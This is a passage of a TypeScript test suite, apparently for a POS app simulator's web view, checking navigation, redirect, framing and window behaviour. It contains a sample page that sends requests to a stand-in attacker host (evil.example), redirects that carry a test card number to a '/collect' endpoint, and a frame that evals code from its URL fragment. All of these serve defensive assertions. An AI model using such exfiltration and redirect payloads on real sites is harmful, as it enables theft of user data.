/**
 * Attacks on which the simulator's web view must behave as the device's: windows that never
 * navigate and the renderer they share with the app, a form posted to a new window, pages that are
 * not on the network (data:, blob:, about:blank) shown in the main frame, and the history above
 * the terminal's first page.
 */
import assert from "node:assert/strict";
import { createServer, type Server } from "node:http";
import { after, before, describe, it } from "node:test";
import type { Frame } from "playwright-core";

import { appFrameName } from "../../simulator/browser/bindings";
import { appOrigin } from "../../simulator/driver/app_site";
import { windowWaitMs } from "../../simulator/driver/opened_windows";
import type { Simulator } from "../../simulator/simulator";
import { loadFailureText } from "../../talqo_pos_mobile/terminal_state";
import {
  choosePrinter,
  closeServer,
  eventually,
  listenLocally,
  openedWindows,
  roundTrip,
  simulatorPerTest,
} from "./harness";

const openSimulator = simulatorPerTest();

const foreignOrigin = "https://evil.example";
const site = "https://talqo.com";

/** A page that is not on the network and reaches another origin as soon as it runs. */
/**
 * A page that asks another origin for something as soon as it runs. The synchronous request
 * holds its renderer until it is answered, so it is asked before anything can stop the page.
 */
const leakingPage = `<!doctype html><script>
  const request = new XMLHttpRequest();
  request.open("GET", "${foreignOrigin}/leak-sync", false);
  try { request.send(); } catch {}
  fetch("${foreignOrigin}/leak-fetch", { mode: "no-cors" }).catch(() => {});
</script><img src="${foreignOrigin}/leak-image">`;

/** How a page of the site sends its frame to a page that comes from no request. */
const unlistedPages = [
  {
    kind: "a data: address",
    go: (page: string) => void (location.href = `data:text/html,${encodeURIComponent(page)}`),
  },
  {
    kind: "a blob: address",
    go: (page: string) =>
      void (location.href = URL.createObjectURL(new Blob([page], { type: "text/html" }))),
  },
  { kind: "about:blank", go: () => void (location.href = "about:blank") },
  {
    kind: "a data: address that replaces the page",
    go: (page: string) => location.replace(`data:text/html,${encodeURIComponent(page)}`),
  },
];

/** Addresses of the site that answer with a redirect: status, where to, and a cookie it sets. */
const redirects: Record<string, { status: number; location: string; cookie?: string }> = {
  "/pos/away": { status: 302, location: `${foreignOrigin}/moved` },
  "/pos/onward": { status: 302, location: "/pos/onward-2", cookie: "first=1; Secure; Path=/" },
  "/pos/onward-2": { status: 301, location: "/pos/second", cookie: "second=2; Secure; Path=/" },
  "/pos/loop": { status: 302, location: "/pos/loop" },
  "/pos/pay": { status: 307, location: `${foreignOrigin}/collect` },
  "/pos/pay-permanently": { status: 308, location: `${foreignOrigin}/collect` },
  "/pos/pay-here": { status: 307, location: "/pos/echo" },
};

const redirectsPage = `<!doctype html><script>window.__stillHere = true;</script>
<a id="away" href="/pos/away">Away</a>
<a id="onward" href="/pos/onward">Onward</a>
<a id="loop" href="/pos/loop">Loop</a>
${["pay", "pay-permanently", "pay-here"]
  .map(
    (path) => `<form method="post" action="/pos/${path}">
  <input name="card" value="4111111111111111" />
  <button id="${path}" type="submit">Pay</button>
</form>`,
  )
  .join("\n")}`;

const sitePages: Record<string, string> = {
  "/pos/redirects": redirectsPage,
  "/pos/to-top": `<!doctype html><script>window.__stillHere = true;</script>
<a id="top-link" target="_top" href="${appOrigin}/">The simulator</a>
<form method="post" action="/pos/echo" target="_top">
  <input name="card" value="4111111111111111" />
  <button id="top-post" type="submit">Pay</button>
</form>
<form method="post" action="/pos/echo" target="_top" enctype="multipart/form-data">
  <input name="note" value="Table 4" />
  <input id="top-file" name="receipt" type="file" />
  <button id="top-multipart" type="submit">Send</button>
</form>
<form method="post" action="/pos/echo" target="_top" enctype="text/plain">
  <input name="note" value="Table 4, two coffees" />
  <button id="top-text" type="submit">Send</button>
</form>`,
  "/pos?mobile_app=1": `<!doctype html><p id="start">Start</p>`,
  "/pos/second": `<!doctype html><script>window.__stillHere = true;</script><p id="second">Second page</p>`,
  "/pos/window-form": `<!doctype html><script>window.__stillHere = true;</script>
<form method="post" action="${site}/pos/second" target="_blank">
  <input name="card" value="4111111111111111" />
  <button id="send" type="submit">Send</button>
</form>`,
};

describe(
  "the emulated web view, where the device's behaves otherwise than a browser's",
  { timeout: 180_000 },
  () => {
    let server: Server;
    let origin = "";
    /** The cookie header of every request the site's server took, in order. */
    const cookiesSeen: { url: string; cookie: string }[] = [];
    /** What the site's echo page was sent, in order. */
    const echoed: { method: string; contentType: string; body: Buffer }[] = [];
    before(async () => {
      server = createServer((request, response) => {
        cookiesSeen.push({ url: request.url ?? "", cookie: request.headers.cookie ?? "" });
        const moved = redirects[request.url ?? ""];
        if (moved !== undefined) {
          request.resume();
          response.writeHead(moved.status, {
            location: moved.location,
            ...(moved.cookie === undefined ? {} : { "set-cookie": moved.cookie }),
          });
          response.end();
          return;
        }
        if (request.url === "/pos/echo") {
          const body: Buffer[] = [];
          request.on("data", (chunk: Buffer) => body.push(chunk));
          request.on("end", () => {
            echoed.push({
              method: request.method ?? "",
              contentType: request.headers["content-type"] ?? "",
              body: Buffer.concat(body),
            });
            // As web frameworks answer by default: the device shows it, as its top page.
            response.writeHead(200, {
              "content-type": "text/html",
              "x-frame-options": "SAMEORIGIN",
            });
            response.end(`<p id="echo">${request.method} ${Buffer.concat(body).toString()}</p>`);
          });
          return;
        }
        const page = sitePages[request.url ?? ""];
        response.writeHead(page === undefined ? 404 : 200, { "content-type": "text/html" });
        response.end(page ?? "not found");
      });
      origin = await listenLocally(server);
    });
    after(() => closeServer(server));

    /** The requests for another origin that the simulator did not block, from `start` on. */
    const foreignRequestsSent = (simulator: Simulator, start: number) =>
      simulator.routedRequests
        .slice(start)
        .filter((request) => request.url.startsWith(foreignOrigin) && request.outcome !== "blocked")
        .map((request) => `${request.method} ${request.url}`);

    let logged: string[] = [];

    async function open(): Promise<Simulator> {
      logged = [];
      const simulator = await openSimulator({
        posOrigin: origin,
        selectPrinter: 1,
        log: (line) => logged.push(line),
      });
      return simulator;
    }

    async function goTo(simulator: Simulator, path: string): Promise<Frame> {
      await simulator
        .siteFrame()
        .evaluate((address) => void (location.href = address), `${site}${path}`);
      await eventually(() => simulator.siteFrame().url() === `${site}${path}`);
      await simulator.siteFrame().waitForLoadState("load");
      // The web view has taken it as the page shown: a page refused next goes back to it.
      await eventually(() => simulator.currentAddress() === `${site}${path}`);
      return simulator.siteFrame();
    }

    const windowsOf = (simulator: Simulator) => openedWindows(simulator).length;
    /** The addresses of windows the app was told of. */
    const windowAddresses = () =>
      logged.filter((line) => line.startsWith("The POS page opened a new window"));
    const sleep = (ms: number) => new Promise((resolve) => setTimeout(resolve, ms));

    it("keeps a window that never navigates, as the device keeps its web view, and then lets it go", async () => {
      const simulator = await open();
      const page = await goTo(simulator, "/pos/second");
      await page.evaluate(() => {
        const opened = window.open("");
        opened?.document.write("<p id='receipt'>Receipt</p>");
      });
      await eventually(() => windowsOf(simulator) === 1);
      await sleep(Math.min(3000, windowWaitMs - 1000));
      assert.equal(windowsOf(simulator), 1, "the window went before the device would release it");
      const [written] = openedWindows(simulator);
      assert.equal(await written?.locator("#receipt").textContent(), "Receipt");
      await eventually(() => windowsOf(simulator) === 0, windowWaitMs + 2000);
      // It never asked to go anywhere: the app heard of no address.
      assert.deepEqual(windowAddresses(), []);
      assert.equal(simulator.siteFrame().url(), `${site}/pos/second`);
    });

    it("keeps a window that an opened window opens as any other, and lets it go with the renderer", async () => {
      const simulator = await open();
      const page = await goTo(simulator, "/pos/second");
      await page.evaluate(() => {
        window.open("")?.open("")?.document.write("<p>Receipt</p>");
      });
      // One window at most, as the device keeps: the newer one in place of its opener.
      await eventually(() => windowsOf(simulator) === 1);
      await sleep(300);
      assert.equal(windowsOf(simulator), 1);
      await simulator.crashRenderer();
      await simulator.terminal.getByText(loadFailureText).waitFor();
      await eventually(() => windowsOf(simulator) === 0, 1000);
    });

    it("lets a window that never navigated go with the renderer, and the app lives on", async () => {
      const simulator = await open();
      const page = await goTo(simulator, "/pos/second");
      await page.evaluate(() => {
        window.open("")?.document.write("<p>Receipt</p>");
      });
      await eventually(() => windowsOf(simulator) === 1);
      await simulator.crashRenderer();
      await simulator.terminal.getByText(loadFailureText).waitFor();
      // The window shares the renderer that died: it goes at once, not when its time is up.
      await eventually(() => windowsOf(simulator) === 0, 1000);

      await simulator.terminal.getByText("Retry", { exact: true }).click();
      await eventually(() => {
        try {
          return simulator.siteFrame().url() === `${site}/pos/second`;
        } catch {
          return false;
        }
      });
      await simulator.siteFrame().locator("#second").waitFor();
    });

    it("sends the body of a form posted to a new window nowhere, and opens nothing", async () => {
      const simulator = await open();
      const page = await goTo(simulator, "/pos/window-form");
      await page.locator("#send").click();
      await eventually(() =>
        simulator.routedRequests.some(
          (request) => request.method === "POST" && request.url === `${site}/pos/second`,
        ),
      );
      await sleep(500);
      await roundTrip(simulator);
      assert.deepEqual(
        simulator.routedRequests
          .filter((request) => request.url === `${site}/pos/second`)
          .map(({ method, outcome }) => ({ method, outcome })),
        [{ method: "POST", outcome: "window navigation refused" }],
      );
      // The device is not asked about a POST: the app hears no address, and the terminal stays.
      assert.deepEqual(windowAddresses(), []);
      assert.equal(simulator.siteFrame().url(), `${site}/pos/window-form`);
      assert.equal(await simulator.siteFrame().evaluate(() => "__stillHere" in window), true);
    });

    for (const { kind, go } of unlistedPages) {
      it(`keeps the page it was on when the site's page goes to ${kind}, and sends nothing of it`, async () => {
        const simulator = await open();
        await goTo(simulator, "/pos/second");
        const before = simulator.routedRequests.length;
        await simulator
          .siteFrame()
          .evaluate(`(${go.toString()})(${JSON.stringify(leakingPage)})`)
          .catch(() => {});
        await eventually(() =>
          simulator.navigationDecisions.some(
            ({ address, allowed }) => !allowed && !address.startsWith("http"),
          ),
        );
        await eventually(() => simulator.siteFrame().url() === `${site}/pos/second`);
        await simulator.siteFrame().locator("#second").waitFor();
        await sleep(300);
        assert.deepEqual(foreignRequestsSent(simulator, before), []);
        // What it asked for was asked, and refused: the check above saw it.
        assert.ok(
          simulator.routedRequests
            .slice(before)
            .some((request) => request.url.startsWith(foreignOrigin)) || kind === "about:blank",
          "the page that is not on the network asked for nothing",
        );
        assert.equal(simulator.currentAddress(), `${site}/pos/second`);
      });
    }

    for (const { what, back } of [
      { what: "history.back() on the first page", back: "history.back()" },
      {
        what: "history.go(-(history.length - 1)) two pages on",
        back: "history.go(-(history.length - 1))",
      },
    ]) {
      it(`keeps the terminal when the site's page runs ${what}: no history lies above the view's first page`, async () => {
        const simulator = await open();
        const startPage = simulator.siteFrame().url();
        if (what.includes("two pages on")) {
          await goTo(simulator, "/pos/second");
          await goTo(simulator, "/pos/window-form");
        }
        const terminalAt = simulator.page.url();
        await simulator
          .siteFrame()
          .evaluate(back)
          .catch(() => {});
        await sleep(1000);
        assert.equal(simulator.page.url(), terminalAt);
        await eventually(() => simulator.siteFrame().url() === startPage);
        await simulator.siteFrame().locator("#start").waitFor();
        await simulator.terminal.getByRole("button", { name: "Reload" }).waitFor();
      });
    }

    it("keeps the page it was on when a redirect of a link leads off the site", async () => {
      const simulator = await open();
      const page = await goTo(simulator, "/pos/redirects");
      await page.locator("#away").click();
      await eventually(() =>
        simulator.navigationDecisions.some(
          ({ address, allowed }) => address === `${foreignOrigin}/moved` && !allowed,
        ),
      );
      await sleep(500);
      await roundTrip(simulator);
      // No page in between at the redirecting address: the one the cashier was on stays.
      assert.equal(simulator.siteFrame().url(), `${site}/pos/redirects`);
      assert.equal(await simulator.siteFrame().evaluate(() => "__stillHere" in window), true);
      assert.equal(simulator.currentAddress(), `${site}/pos/redirects`);
    });

    /** The addresses the app heard a page start at, from the `start`th event on. */
    const pageStarts = (simulator: Simulator, start: number) =>
      simulator.webViewEvents
        .slice(start)
        .filter((event) => event.name === "onPageStarted")
        .map((event) => event.args[0]);

    /** Every address the site's frame commits from now on. */
    function addressesShown(simulator: Simulator): string[] {
      const shown: string[] = [];
      simulator
        .siteFrame()
        .page()
        .on("framenavigated", (frame) => {
          if (frame.url().startsWith(site)) shown.push(frame.url());
        });
      return shown;
    }

    it("commits only the final page of redirects it follows on the site, asked once for each, their cookies kept", async () => {
      const simulator = await open();
      const page = await goTo(simulator, "/pos/redirects");
      // The app has taken the page start of the page the link is on.
      await eventually(() => pageStarts(simulator, 0).at(-1) === `${site}/pos/redirects`);
      const events = simulator.webViewEvents.length;
      const decisions = simulator.navigationDecisions.length;
      const shown = addressesShown(simulator);
      await page.locator("#onward").click();
      await eventually(() => simulator.currentAddress() === `${site}/pos/second`);
      await simulator.siteFrame().locator("#second").waitFor();
      await roundTrip(simulator);

      // As the device's view follows redirects within one navigation: no page at the addresses
      // that redirected, and one load start, at the end.
      assert.deepEqual(shown, [`${site}/pos/second`]);
      assert.deepEqual(pageStarts(simulator, events), [`${site}/pos/second`]);
      assert.deepEqual(
        simulator.navigationDecisions.slice(decisions),
        ["/pos/onward", "/pos/onward-2", "/pos/second"].map((path) => ({
          address: `${site}${path}`,
          allowed: true,
        })),
      );
      const secondAsked = cookiesSeen.filter(({ url }) => url === "/pos/second").at(-1);
      assert.equal(secondAsked?.cookie, "first=1; second=2");
      // One entry was added: back is the page the link was on.
      await simulator
        .siteFrame()
        .evaluate("history.back()")
        .catch(() => {});
      await eventually(() => simulator.siteFrame().url() === `${site}/pos/redirects`);
    });

    it("ends a redirect loop as a failed load, with no page of it shown", async () => {
      const simulator = await open();
      const page = await goTo(simulator, "/pos/redirects");
      const asked = cookiesSeen.length;
      const shown = addressesShown(simulator);
      await page.locator("#loop").click();
      await simulator.terminal.getByText(loadFailureText).waitFor({ timeout: 15_000 });
      await sleep(500);
      const loops = cookiesSeen.slice(asked).filter(({ url }) => url === "/pos/loop").length;
      // The browser's limit: the first request and 20 redirects.
      assert.equal(loops, 21);
      assert.deepEqual(
        shown.filter((address) => address.endsWith("/pos/loop")),
        [],
      );
    });

    for (const path of ["pay", "pay-permanently"]) {
      it(`keeps the page it was on when a form POST answered ${redirects[`/pos/${path}`]?.status} leads to another site, as the device turns back from it`, async () => {
        const simulator = await open();
        const page = await goTo(simulator, "/pos/redirects");
        const before = simulator.routedRequests.length;
        await page.locator(`#${path}`).click();
        await eventually(() => logged.some((line) => line.includes(`${foreignOrigin}/collect`)));
        await sleep(500);
        await roundTrip(simulator);
        assert.equal(simulator.siteFrame().url(), `${site}/pos/redirects`);
        assert.equal(await simulator.siteFrame().evaluate(() => "__stillHere" in window), true);
        assert.deepEqual(
          simulator.routedRequests
            .slice(before)
            .filter((request) => request.url.startsWith(foreignOrigin)),
          [],
        );
      });
    }

    it("keeps the method and the body of a form POST answered 307 on the site", async () => {
      const simulator = await open();
      const page = await goTo(simulator, "/pos/redirects");
      await page.locator("#pay-here").click();
      await eventually(() => {
        try {
          return simulator.siteFrame().url() !== `${site}/pos/redirects`;
        } catch {
          return false;
        }
      });
      await simulator.siteFrame().locator("#echo").waitFor();
      assert.equal(
        await simulator.siteFrame().locator("#echo").textContent(),
        "POST card=4111111111111111",
      );
      assert.equal(simulator.siteFrame().url(), `${site}/pos/echo`);
      assert.equal(simulator.currentAddress(), `${site}/pos/echo`);
    });

    it("refuses a link of the site's page to the simulator's own address with target=_top, and the app goes on", async () => {
      const simulator = await open();
      const page = await goTo(simulator, "/pos/to-top");
      await page.locator("#top-link").click();
      await eventually(() =>
        simulator.navigationDecisions.some(
          ({ address, allowed }) => address === `${appOrigin}/` && !allowed,
        ),
      );
      await sleep(500);
      await roundTrip(simulator);
      // The app was not started again: its page and the site's page are the ones from before.
      assert.equal(simulator.siteFrame().url(), `${site}/pos/to-top`);
      assert.equal(await simulator.siteFrame().evaluate(() => "__stillHere" in window), true);
    });

    it("posts a form sent to the whole window (target=_top) as the POS page's own POST, body and all", async () => {
      const simulator = await open();
      const page = await goTo(simulator, "/pos/to-top");
      await page.locator("#top-post").click();
      await eventually(() => {
        try {
          return simulator.siteFrame().url() === `${site}/pos/echo`;
        } catch {
          return false;
        }
      });
      await simulator.siteFrame().locator("#echo").waitFor();
      assert.equal(
        await simulator.siteFrame().locator("#echo").textContent(),
        "POST card=4111111111111111",
      );
    });

    it("sends no form again when the app reloads the page that answered it, as the device's view does not", async () => {
      const simulator = await open();
      const page = await goTo(simulator, "/pos/to-top");
      const echoes = echoed.length;
      await page.locator("#top-post").click();
      await eventually(() => echoed.length > echoes);
      await eventually(() => simulator.currentAddress() === `${site}/pos/echo`);
      await simulator.siteFrame().locator("#echo").waitFor();
      await roundTrip(simulator);
      await simulator.terminal.getByRole("button", { name: "Reload", exact: true }).click();
      await eventually(() => logged.some((line) => line.startsWith("Reload not carried out")));
      await sleep(500);
      assert.equal(echoed.length, echoes + 1);
      assert.equal(simulator.siteFrame().url(), `${site}/pos/echo`);
    });

    for (const { kind, send, contentType } of [
      {
        kind: "a multipart form with a file",
        contentType: "multipart/form-data; boundary=",
        send: async (page: Frame) => {
          await page.locator("#top-file").setInputFiles({
            name: "receipt.txt",
            mimeType: "text/plain",
            buffer: Buffer.from("Two coffees\r\nTotal 7.00\n"),
          });
          await page.locator("#top-multipart").click();
        },
      },
      {
        kind: "a text/plain form",
        contentType: "text/plain",
        send: (page: Frame) => page.locator("#top-text").click(),
      },
    ]) {
      it(`posts ${kind} sent to the whole window (target=_top) once, its exact bytes and type`, async () => {
        const simulator = await open();
        const page = await goTo(simulator, "/pos/to-top");
        const echoes = echoed.length;
        // What the browser posted to the whole window.
        const posted = new Promise<{ body: Buffer; contentType: string }>((resolve) => {
          page.page().on("request", (request) => {
            if (request.method() === "POST" && request.frame() === page) {
              resolve({
                body: request.postDataBuffer() ?? Buffer.alloc(0),
                contentType: request.headers()["content-type"] ?? "",
              });
            }
          });
        });
        await send(page);
        const original = await posted;
        await eventually(() => echoed.length > echoes);
        await eventually(() => simulator.currentAddress() === `${site}/pos/echo`);
        // A second post would have come by now.
        await simulator.siteFrame().locator("#echo").waitFor();
        await roundTrip(simulator);
        await sleep(300);
        const received = echoed.slice(echoes);
        assert.equal(received.length, 1);
        assert.equal(received[0]?.method, "POST");
        assert.ok(original.contentType.startsWith(contentType), original.contentType);
        assert.equal(received[0]?.contentType, original.contentType);
        assert.ok(original.body.length > 0);
        assert.deepEqual(received[0]?.body, original.body);
      });
    }
  },
);

/** How a page sends the whole window, or the app's frame, somewhere: each as a tap would. */
const windowNavigations = [
  {
    way: "a link with target=_top",
    go: (address: string) => {
      const link = Object.assign(document.createElement("a"), { href: address, target: "_top" });
      document.body.append(link);
      link.click();
    },
  },
  {
    way: "a link with target=_top and rel=noreferrer",
    go: (address: string) => {
      const link = Object.assign(document.createElement("a"), {
        href: address,
        target: "_top",
        rel: "noreferrer",
      });
      document.body.append(link);
      link.click();
    },
  },
  {
    way: "top.location",
    go: (address: string) => void ((window.top as Window).location.href = address),
  },
  {
    way: 'window.open(address, "_top")',
    go: (address: string) => void window.open(address, "_top"),
  },
  {
    way: "a form with target=_top",
    go: (address: string) => {
      const form = Object.assign(document.createElement("form"), {
        action: address,
        method: "get",
        target: "_top",
      });
      document.body.append(form);
      form.submit();
    },
  },
];

describe(
  "the emulated web view: what a page sees and reaches above itself",
  { timeout: 240_000 },
  () => {
    const sleep = (ms: number) => new Promise((resolve) => setTimeout(resolve, ms));
    const noReferrer = `<meta name="referrer" content="no-referrer">`;
    const pages: Record<string, string> = {
      "/pos?mobile_app=1": `<!doctype html><p id="start">Start</p>`,
      "/pos/above": `<!doctype html><script>window.__stillHere = true;</script><p id="above">Above</p>`,
      "/pos/above-framing": `<!doctype html><p id="above">Above</p><iframe id="foreign" src="${foreignOrigin}/child"></iframe>`,
      "/pos/above-unreferred": `<!doctype html>${noReferrer}<script>window.__stillHere = true;</script><p id="above">Above</p>`,
      "/pos/frames-own": `<!doctype html><p id="above">Own frames</p>${["framed-same-origin", "framed-self", "framed-deny"].map((page) => `<iframe id="${page}" src="/pos/${page}"></iframe>`).join("")}`,
      "/pos/busting": `<!doctype html><script>if (top !== self) top.location = location.href;</script><p id="above">Busting</p>`,
    };
    /** Pages of the site that say who may frame them, and a redirect that says so too. */
    const framedPage = `<!doctype html><p id="framed">Framed</p><script>window.__ran = true;</script>`;
    const framing: Record<string, { headers: Record<string, string>; scriptRuns: boolean }> = {
      "/pos/framed-deny": { headers: { "x-frame-options": "DENY" }, scriptRuns: true },
      "/pos/framed-same-origin": { headers: { "x-frame-options": "SAMEORIGIN" }, scriptRuns: true },
      "/pos/framed-policy": {
        headers: { "content-security-policy": "frame-ancestors 'none'; script-src 'none'" },
        scriptRuns: false,
      },
      "/pos/framed-self": {
        headers: {
          "content-security-policy": "frame-ancestors 'self'",
          "x-frame-options": "SAMEORIGIN",
        },
        scriptRuns: true,
      },
      "/pos/framed-moved": {
        headers: { location: "/pos/framed-deny", "x-frame-options": "DENY" },
        scriptRuns: true,
      },
    };
    let server: Server;
    let origin = "";
    before(async () => {
      server = createServer((request, response) => {
        const framed = framing[request.url ?? ""];
        if (framed !== undefined) {
          const moved = "location" in framed.headers;
          response.writeHead(moved ? 302 : 200, { "content-type": "text/html", ...framed.headers });
          response.end(moved ? "" : framedPage);
          return;
        }
        const page = pages[request.url ?? ""];
        response.writeHead(page === undefined ? 404 : 200, { "content-type": "text/html" });
        response.end(page ?? "not found");
      });
      origin = await listenLocally(server);
    });
    after(() => closeServer(server));

    async function openAt(path: string): Promise<Simulator> {
      const simulator = await openSimulator({ posOrigin: origin, selectPrinter: 1 });
      await simulator
        .siteFrame()
        .evaluate((address) => void (location.href = address), `${site}${path}`);
      await eventually(() => simulator.currentAddress() === `${site}${path}`);
      await simulator.siteFrame().locator("#above").waitFor();
      return simulator;
    }

    /** Navigations of the simulator page or its app frame that loaded them again. */
    const appLoads = (simulator: Simulator, start: number) =>
      simulator.routedRequests
        .slice(start)
        .filter((request) => request.isNavigation && request.outcome === "app page");

    const sentAbove = windowNavigations.flatMap(({ way, go }) =>
      [
        { referrer: "with a referrer", path: "/pos/above" },
        { referrer: "without a referrer", path: "/pos/above-unreferred" },
      ].map((from) => ({ way, go, ...from })),
    );

    for (const [path, { headers, scriptRuns }] of Object.entries(framing)) {
      it(`shows a page of the site answered with ${Object.keys(headers).join(" and ")} (${path}), as the device shows its top page, and keeps the rest of its policy`, async () => {
        const simulator = await openSimulator({ posOrigin: origin, selectPrinter: 1 });
        await simulator
          .siteFrame()
          .evaluate((address) => void (location.href = address), `${site}${path}`);
        const shown = path === "/pos/framed-moved" ? "/pos/framed-deny" : path;
        await eventually(() => simulator.siteFrame().url() === `${site}${shown}`);
        await simulator.siteFrame().locator("#framed").waitFor({ timeout: 5000 });
        assert.equal(simulator.currentAddress(), `${site}${shown}`);
        assert.equal(await simulator.siteFrame().evaluate(() => "__ran" in window), scriptRuns);
      });
    }

    /**
     * The frame of another origin in the POS page, once loaded. Nothing runs in it here: each of
     * the automation API's runs in a frame counts as a tap in it, for the browser.
     */
    async function foreignChildOf(simulator: Simulator): Promise<Frame> {
      const isChild = (frame: Frame) => frame.url() === `${foreignOrigin}/child`;
      await eventually(() => simulator.siteFrame().childFrames().some(isChild));
      const frame = simulator.siteFrame().childFrames().find(isChild) as Frame;
      await frame.waitForLoadState("load");
      return frame;
    }

    const parentNavigations = [
      {
        way: "parent.location",
        go: (address: string) => void ((window.parent as Window).location.href = address),
      },
      {
        way: "a link with target=_parent",
        go: (address: string) => {
          const link = Object.assign(document.createElement("a"), {
            href: address,
            target: "_parent",
          });
          document.body.append(link);
          link.click();
        },
      },
    ];
    const byWhom = [
      { who: "the POS page", asker: (simulator: Simulator) => simulator.siteFrame() },
      { who: "a frame of another origin in it, once tapped", asker: foreignChildOf },
    ];
    for (const { way, go } of parentNavigations) {
      for (const { who, asker } of byWhom) {
        it(`takes ${way} of ${who} as a navigation of the POS page, the top, as on the device`, async () => {
          const simulator = await openSimulator({ posOrigin: origin, selectPrinter: 1 });
          await simulator.context.route(`${foreignOrigin}/child`, (route) =>
            route.fulfill({ contentType: "text/html", body: "<p id='child'>Another origin</p>" }),
          );
          await simulator
            .siteFrame()
            .evaluate((address) => void (location.href = address), `${site}/pos/above-framing`);
          await eventually(() => simulator.currentAddress() === `${site}/pos/above-framing`);
          const decisionsBefore = simulator.navigationDecisions.length;
          // The automation API's run in a frame is a tap in it, for the browser.
          await (
            await asker(simulator)
          )
            .evaluate(`(${go.toString()})(${JSON.stringify(`${site}/pos/second`)})`)
            .catch(() => {});
          await eventually(() => simulator.currentAddress() === `${site}/pos/second`);
          assert.deepEqual(simulator.navigationDecisions.slice(decisionsBefore), [
            { address: `${site}/pos/second`, allowed: true },
          ]);
        });
      }
    }

    it("shows the site's own pages framed in the POS page as the device's frames allow, and refuses one that forbids every frame", async () => {
      const simulator = await openAt("/pos/frames-own");
      const framed = (id: string) =>
        simulator.siteFrame().locator(`#${id}`).contentFrame().locator("#framed");
      await framed("framed-same-origin").waitFor();
      await framed("framed-self").waitFor();
      const denied = await simulator.siteFrame().locator("#framed-deny").contentFrame();
      await eventually(() =>
        simulator
          .siteFrame()
          .childFrames()
          .some((frame) => frame.url().startsWith("chrome-error:")),
      );
      assert.equal(await denied.locator("#framed").count(), 0);
    });

    it("leaves a page alone whose framebusting code finds it the top, as on the device", async () => {
      const simulator = await openSimulator({ posOrigin: origin, selectPrinter: 1 });
      const requestsBefore = simulator.siteRequests.length;
      await simulator
        .siteFrame()
        .evaluate((address) => void (location.href = address), `${site}/pos/busting`);
      await simulator.siteFrame().locator("#above").waitFor();
      await sleep(1500);
      const loads = simulator.siteRequests
        .slice(requestsBefore)
        .filter((request) => request.isNavigation && request.url === `${site}/pos/busting`);
      assert.equal(loads.length, 1);
    });

    it("shows the POS page as the top of its window: no frame above it, nothing of the simulator", async () => {
      const simulator = await openAt("/pos/above");
      const seen = await simulator.siteFrame().evaluate(() => ({
        top: window.top === window,
        parent: window.parent === window,
        frameElement: window.frameElement,
        ancestors: [...location.ancestorOrigins],
        opener: window.opener,
      }));
      assert.deepEqual(seen, {
        top: true,
        parent: true,
        frameElement: null,
        ancestors: [],
        opener: null,
      });
      // A frame of the site in it sees the POS page above it, and nothing more.
      const inner = await simulator.siteFrame().evaluate(async () => {
        const frame = Object.assign(document.createElement("iframe"), { src: "/pos/above" });
        document.body.append(frame);
        await new Promise((resolve) => frame.addEventListener("load", resolve));
        const child = frame.contentWindow as Window;
        return {
          parentIsTop: child.parent === window.top,
          ancestors: [...child.location.ancestorOrigins],
        };
      });
      assert.deepEqual(inner, { parentIsTop: true, ancestors: [site] });
    });

    /** A frame of another origin that runs the code in its address's fragment, untapped. */
    const untappedChild = `<!doctype html><p id="child">Another origin</p><script>
  const code = decodeURIComponent(location.hash.slice(1));
  if (code) setTimeout(() => { try { eval(code); } catch {} }, 100);
</script>`;
    const topNavigations = [
      {
        what: "to a page of the site, untapped, goes there",
        tapped: false,
        address: `${site}/pos/second`,
        shown: `${site}/pos/second`,
        decided: [{ address: `${site}/pos/second`, allowed: true }],
      },
      {
        what: "to another origin, untapped, is refused by the browser before anything is asked",
        tapped: false,
        address: `${foreignOrigin}/away`,
        shown: `${site}/pos/above-framing`,
        decided: [],
      },
      {
        what: "to another origin after a tap is refused by the web view's rule",
        tapped: true,
        address: `${foreignOrigin}/away`,
        shown: `${site}/pos/above-framing`,
        decided: [{ address: `${foreignOrigin}/away`, allowed: false }],
      },
    ];
    for (const { what, tapped, address, shown, decided } of topNavigations) {
      it(`takes top.location of a frame of another origin in the POS page ${what}, as on the device`, async () => {
        const simulator = await openSimulator({ posOrigin: origin, selectPrinter: 1 });
        await simulator.context.route(`${foreignOrigin}/child*`, (route) =>
          route.fulfill({ contentType: "text/html", body: untappedChild }),
        );
        await simulator
          .siteFrame()
          .evaluate((address) => void (location.href = address), `${site}/pos/above-framing`);
        await eventually(() => simulator.currentAddress() === `${site}/pos/above-framing`);
        const child = await foreignChildOf(simulator);
        const decisionsBefore = simulator.navigationDecisions.length;
        const code = `top.location.href = ${JSON.stringify(address)}`;
        if (tapped) {
          await child.evaluate(code).catch(() => {});
        } else {
          // A new document of the frame, sent there by the POS page: nothing has tapped it.
          await simulator
            .siteFrame()
            .locator("#foreign")
            .evaluate(
              (frame, src) => void ((frame as HTMLIFrameElement).src = src),
              `${foreignOrigin}/child-untapped#${encodeURIComponent(code)}`,
            );
        }
        await sleep(1500);
        await roundTrip(simulator);
        const decisions = simulator.navigationDecisions
          .slice(decisionsBefore)
          .filter((decision) => decision.address === address);
        assert.deepEqual(decisions.slice(0, decided.length), decided);
        if (decided.length === 0) assert.deepEqual(decisions, []);
        assert.equal(simulator.siteFrame().url(), shown);
      });
    }

    /** Reloads of the simulator page or of its app frame, each as the simulator's own. */
    const reloads: {
      what: string;
      address: string;
      reload: (simulator: Simulator, appFrame: Frame) => Promise<unknown>;
    }[] = [
      {
        what: "the browser reloads the simulator page",
        address: `${appOrigin}/`,
        reload: (simulator) => simulator.page.reload(),
      },
      {
        what: "the app reloads its frame",
        address: `${appOrigin}/terminal`,
        reload: (_simulator, appFrame) => appFrame.evaluate(() => location.reload()),
      },
      {
        what: "the browser sends the app's frame to its address again, as DevTools' Reload frame",
        address: `${appOrigin}/terminal`,
        reload: async (simulator) => {
          const cdp = await simulator.context.newCDPSession(simulator.page);
          const { frameTree } = await cdp.send("Page.getFrameTree");
          const app = frameTree.childFrames?.find(({ frame }) => frame.name === appFrameName);
          assert.ok(app !== undefined, "the simulator page shows no app frame");
          await cdp.send("Page.navigate", { url: app.frame.url, frameId: app.frame.id });
        },
      },
    ];
    for (const { what, address, reload } of reloads) {
      it(`starts the app afresh when ${what}, and it prints`, async () => {
        const simulator = await openSimulator();
        const shownBefore = simulator.siteFrame();
        await shownBefore.evaluate(
          () => void ((window as { __stillHere?: boolean }).__stillHere = true),
        );
        const appFrame = simulator.page.frames().find((frame) => frame.name() === appFrameName);
        assert.ok(appFrame !== undefined, "the simulator page shows no app frame");
        const before = simulator.routedRequests.length;
        await reload(simulator, appFrame);
        await eventually(() =>
          appLoads(simulator, before).some((request) => request.url === address),
        );
        await eventually(() => {
          try {
